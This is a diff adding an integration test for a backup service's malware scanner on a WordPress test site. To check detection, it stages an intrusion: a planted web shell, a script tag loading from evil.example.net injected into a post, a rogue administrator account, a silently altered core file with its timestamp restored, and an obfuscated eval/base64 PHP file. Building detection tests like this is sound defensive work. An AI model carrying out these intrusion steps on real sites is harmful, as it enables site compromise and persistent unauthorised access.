@@ -1,0 +1,187 @@
+// The scan queue of the job service on a real site: Debian's WordPress on the harness MariaDB,
+// served by the harness sshd, backed up through the service with its database dumped over
+// SSH; every backup is scanned in its eight layers with the shipped YARA rules, the real
+// clamd on the test signatures and the official checksums of a loopback HTTPS stand-in. The
+// site is then attacked as an intruder would, and the next backup's scan must show it.
+
+import { randomBytes } from "node:crypto";
+import { existsSync } from "node:fs";
+import { mkdir, mkdtemp, readFile, rm, stat, utimes, writeFile } from "node:fs/promises";
+import { tmpdir } from "node:os";
+import path from "node:path";
+import { afterAll, beforeAll, describe, expect, it } from "vitest";
+import { remoteDir, servers } from "../harness/servers.js";
+import { dbTarget, giveAway, rootSql } from "../helpers/backupRun.js";
+import { startTestClamd, WEB_SHELL, type TestClamd } from "../helpers/clamav.js";
+import { addClient, addJob, addSftpServer, testService, until, type TestService } from "../helpers/service.js";
+import { installWordPress, type WpSite } from "../helpers/wordpress.js";
+import { startWpOrgStandIn, type WpOrgStandIn } from "../helpers/wpOrgStandIn.js";
+import { readJobState } from "../../src/main/engine/generations/jobState.js";
+import { listGenerationNames } from "../../src/main/engine/generations/jobFolder.js";
+import { ackKey, type ScanReport } from "../../src/main/scan/report.js";
+import { targetKey } from "../../src/shared/paths.js";
+import type { Job } from "../../src/shared/types.js";
+
+const RUN = randomBytes(3).toString("hex");
+const DB = `wpscan_${RUN}`;
+const SHELL = "wp-content/uploads/2026/12/cache-helper.php";
+const CORE = "wp-includes/class-wp-hook.php";
+const PLUGIN_FILE = "wp-content/plugins/akismet/class.akismet-cache.php";
+const OBFUSCATED = `<?php\n$k = "ba"."se"."64_decode";\n$c = $k("ZWNobyAiaGkiOw==");\n@eval(gzinflate(base64_decode("S0zOyC9QSEksSQQA")));\n@eval($c);\n`;
+
+let t: TestService;
+let site: WpSite;
+let job: Job;
+let key: string;
+let dest: string;
+let clamd: TestClamd;
+let wporg: WpOrgStandIn;
+const cleanup: (() => Promise<unknown>)[] = [];
+
+async function backupAndScan(): Promise<ScanReport> {
+  const before = t.svc.store.history.length;
+  t.svc.runNow(job.id);
+  await until(() => t.svc.store.history.length > before && t.svc.store.history[0]!.status !== "running", "バックアップ", 120_000);
+  const rec = t.svc.store.history[0]!;
+  expect(rec.status).toBe("success");
+  const generation = path.basename(rec.generation!);
+  await until(() => !t.svc.scans.busy && t.svc.scans.summary(job.id)?.generation === generation, "検査", 120_000);
+  const report = await t.svc.getScanReport(job.id);
+  expect(report?.generation).toBe(generation);
+  return report!;
+}
+
+beforeAll(async () => {
+  const remote = await remoteDir("wpscan");
+  const root = path.join(remote, "site");
+  site = await installWordPress(root, { db: DB, prefix: "wps_" });
+  cleanup.push(() => rootSql(`DROP DATABASE IF EXISTS \`${DB}\``));
+  wporg = await startWpOrgStandIn(root, { version: "6.1.17", locale: "en_US", plugins: { akismet: "5.0.2" }, themes: { twentytwentythree: "1.0" } });
+  cleanup.push(() => wporg.close());
+  await giveAway(remote);
+  key = targetKey(root);
+
+  const work = await mkdtemp(path.join(tmpdir(), "wpscan-"));
+  cleanup.push(() => rm(work, { recursive: true, force: true }));
+  clamd = await startTestClamd(path.join(work, "clamd"));
+  cleanup.push(() => clamd.stop());
+  dest = path.join(work, "dest");
+  await mkdir(dest);
+  t = await testService({ wpChecksums: { sites: wporg.sites, trustedCa: [wporg.ca] } });
+  await t.svc.saveSettings({ ...t.svc.cfg.settings, clamav: true, clamdSocket: clamd.socket });
+  const client = await addClient(t.svc);
+  const server = await addSftpServer(t.svc, client.id);
+  job = await addJob(t.svc, server.id, dest, [root], { mode: "full", siteUrl: site.url, dbTargets: [dbTarget("db1", "ssh-mysqldump", [DB])] }, { db1: servers().mariadb.password });
+}, 240_000);
+
+afterAll(async () => {
+  await t?.done();
+  for (const c of cleanup.reverse()) await c().catch(() => undefined);
+});
+
+describe("the scan queue on a real WordPress site", () => {
+  let clean: ScanReport;
+
+  it("scans the clean site's first generation in every layer, beside the generation, with nothing detected", async () => {
+    clean = await backupAndScan();
+    const genDir = path.join(t.svc.jobDir(job.id)!, clean.generation);
+    for (const f of ["wp-inventory.json", "scan-index.json", "db-facts.json", "scan-report.json", "verify-report.json"]) expect(existsSync(path.join(genDir, f)), f).toBe(true);
+    expect(clean.layers.L0.state).toBe("done");
+    expect(clean.layers.L1).toEqual({ state: "done" });
+    expect(clean.layers.L2).toEqual({ state: "skipped", note: "比較できる前の世代がありません" });
+    for (const l of ["L3", "L4", "L5", "L6", "L7"] as const) expect(clean.layers[l].state, l).toBe("done");
+    expect(clean.layers.L5.note).toContain("ClamAV");
+    expect(clean.counts.dbs).toBe(1);
+    expect(clean.counts.verified).toBeGreaterThan(1000);
+    expect(clean.findings.filter((f) => f.severity === "detected")).toEqual([]);
+    const summary = t.svc.getState().jobs.find((j) => j.id === job.id)!.scan!;
+    expect(summary).toMatchObject({ generation: clean.generation, detected: 0, incomplete: [] });
+    expect(summary.unscanned).toBeUndefined();
+    expect(t.calls.notify.filter((n) => n.title.includes("マルウェア"))).toEqual([]);
+  }, 240_000);
+
+  it("finds the intrusion of the next backup in its layers, pins, traces the last clean generation and notifies once", async () => {
+    // The intruder: a web shell in uploads, a core file changed without changing its size or time, an obfuscated plugin file, a script in a post, a new administrator.
+    await site.sql(`UPDATE wps_posts SET post_content = CONCAT(post_content, '<script src="https://evil.example.net/x.js"></script>') WHERE ID = 1`);
+    await site.php(`wp_insert_user(['user_login' => 'support_x', 'user_pass' => 'pw-${RUN}', 'user_email' => 'x@evil.example.net', 'role' => 'administrator']);`);
+    await mkdir(path.join(site.root, path.dirname(SHELL)), { recursive: true });
+    await writeFile(path.join(site.root, SHELL), WEB_SHELL);
+    const corePath = path.join(site.root, CORE);
+    const st = await stat(corePath);
+    const body = await readFile(corePath, "latin1");
+    const i = body.indexOf("Plugin API");
+    await writeFile(corePath, body.slice(0, i) + "Plugin APX" + body.slice(i + 10), "latin1");
+    await utimes(corePath, st.atime, st.mtime);
+    await writeFile(path.join(site.root, PLUGIN_FILE), OBFUSCATED);
+    await giveAway(path.dirname(site.root));
+
+    const r = await backupAndScan();
+    const at = (rel: string) => r.findings.filter((f) => f.path === `${key}/${rel}`);
+    // The official checksums class the core file modified; that weight alone makes its finding.
+    expect(r.counts.modified).toBe(1);
+    expect(at(CORE).map((f) => [f.id, f.severity, f.hits!.map((h) => h.id)])).toEqual([["l1.core-modified", "detected", ["l1.core-modified"]]]);
+    expect(r.layers.L2.state).toBe("done");
+    expect(r.counts.changed).toBeGreaterThanOrEqual(3);
+    const shell = at(SHELL)[0]!;
+    expect(shell).toMatchObject({ layer: "L3", severity: "detected" });
+    const hitIds = shell.hits!.map((h) => h.id);
+    expect(hitIds.some((h) => h.startsWith("clamav:"))).toBe(true);
+    expect(hitIds.some((h) => h.startsWith("yara:"))).toBe(true);
+    expect(at(PLUGIN_FILE)[0]!.hits!.map((h) => h.id)).toEqual(expect.arrayContaining(["l1.component-added", "php.eval-decode"]));
+    const db = r.findings.filter((f) => f.path.startsWith(`${DB}:`));
+    expect(db.some((f) => f.layer === "L6" && /evil\.example\.net/.test(f.reason) && /スクリプト/.test(f.reason))).toBe(true);
+    expect(db.some((f) => f.layer === "L6" && f.reason.includes("support_x"))).toBe(true);
+    expect(r.lastClean).toBe(clean.generation);
+
+    const summary = t.svc.getState().jobs.find((j) => j.id === job.id)!.scan!;
+    expect(summary.detected).toBeGreaterThan(0);
+    const dir = t.svc.jobDir(job.id)!;
+    const pins = (await readJobState(dir)).pins;
+    expect(pins[r.generation]).toMatchObject({ reason: "infected" });
+    expect(pins[clean.generation]).toMatchObject({ reason: "clean" });
+    const notices = t.calls.notify.filter((n) => n.title.includes("マルウェア・改ざんの疑いを検出しました"));
+    expect(notices).toHaveLength(1);
+    expect(notices[0]!.body).toContain(`最後に問題がなかった世代: ${clean.generation}`);
+    expect(notices[0]!.body).toContain(SHELL);
+
+    // The same detections in the next backup are not announced again.
+    const again = await backupAndScan();
+    expect(again.findings.some((f) => f.path === `${key}/${SHELL}` && f.severity === "detected")).toBe(true);
+    expect(t.calls.notify.filter((n) => n.title.includes("マルウェア・改ざんの疑いを検出しました"))).toHaveLength(1);
+    expect(await listGenerationNames(dir)).toHaveLength(3);
+  }, 480_000);
+
+  it("an acknowledged finding stays acknowledged until the file's content changes", async () => {
+    const report = (await t.svc.getScanReport(job.id))!;
+    const shell = report.findings.find((f) => f.path === `${key}/${SHELL}`)!;
+    const before = t.svc.getState().jobs.find((j) => j.id === job.id)!.scan!.detected;
+    await t.svc.acknowledgeFinding(job.id, shell.id, shell.path, shell.sha256, true);
+    const acked = (await t.svc.getScanReport(job.id))!.findings.find((f) => f.path === shell.path)!;
+    expect(acked.acknowledged).toBe(true);
+    expect(t.svc.getState().jobs.find((j) => j.id === job.id)!.scan!.detected).toBe(before - 1);
+    expect(Object.keys((await readJobState(t.svc.jobDir(job.id)!)).acks)).toContain(ackKey(shell));
+
+    await writeFile(path.join(site.root, SHELL), WEB_SHELL + "// changed\n");
+    const next = await backupAndScan();
+    const changed = next.findings.find((f) => f.path === shell.path)!;
+    expect(changed.sha256).not.toBe(shell.sha256);
+    expect(changed.acknowledged).toBe(false);
+  }, 240_000);
+
+  it("a long path is acknowledged under the scan's own key; a key past the limit is refused and nothing changes", async () => {
+    const dir = t.svc.jobDir(job.id)!;
+    const long = `${key}/${"d".repeat(1500)}/x.php`;
+    await t.svc.acknowledgeFinding(job.id, "php.eval-post", long, "a".repeat(64), true);
+    expect(Object.keys((await readJobState(dir)).acks)).toContain(ackKey({ id: "php.eval-post", path: long, sha256: "a".repeat(64) }));
+    const count = Object.keys((await readJobState(dir)).acks).length;
+    await expect(t.svc.acknowledgeFinding(job.id, "php.eval-post", `${key}/${"d".repeat(2500)}`, undefined, true)).rejects.toThrow("長すぎる");
+    expect(Object.keys((await readJobState(dir)).acks)).toHaveLength(count);
+  });
+
+  it("refuses a scan request for an unknown job or generation", async () => {
+    await expect(t.svc.scanNow("nope")).rejects.toThrow("ジョブが見つかりません");
+    await expect(t.svc.scanNow(job.id, "2020-01-01_000000")).rejects.toThrow("世代が見つかりません");
+    await expect(t.svc.scanNow(job.id, "../x")).rejects.toThrow("世代が見つかりません");
+    expect(t.svc.scans.busy).toBe(false);
+  });
+});
